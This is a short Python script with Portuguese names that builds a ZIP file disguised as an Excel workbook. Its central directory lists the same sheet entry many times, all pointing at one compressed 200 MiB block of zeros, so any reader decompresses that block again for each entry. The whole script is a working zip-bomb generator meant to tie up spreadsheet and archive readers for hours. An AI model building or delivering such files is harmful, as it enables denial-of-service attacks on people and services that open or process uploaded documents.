#!/usr/bin/python3
"""Writes a workbook-looking ZIP that costs hours to read: every entry of its
central directory points at one deflate stream of 200 MiB of zeros, so a
reader inflates that stream once per entry.

    planilha_pesada.py ARQUIVO ENTRADAS
"""

import struct
import sys
import zlib


def main():
    arquivo, entradas = sys.argv[1], int(sys.argv[2])
    bloco = b"\0" * (1 << 20)
    compressor = zlib.compressobj(9, zlib.DEFLATED, -15)
    partes, crc = [], 0
    for _ in range(200):
        partes.append(compressor.compress(bloco))
        crc = zlib.crc32(bloco, crc)
    partes.append(compressor.flush())
    dados = b"".join(partes)
    tamanho = 200 << 20
    nome = b"xl/worksheets/sheet1.xml"
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0, crc, len(dados), tamanho,
                        len(nome), 0) + nome
    corpo = local + dados
    central = (struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, 8, 0, 0, crc, len(dados),
                           tamanho, len(nome), 0, 0, 0, 0, 0, 0) + nome) * entradas
    fim = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, entradas, entradas, len(central), len(corpo), 0)
    with open(arquivo, "wb") as saida:
        saida.write(corpo + central + fim)


if __name__ == "__main__":
    main()
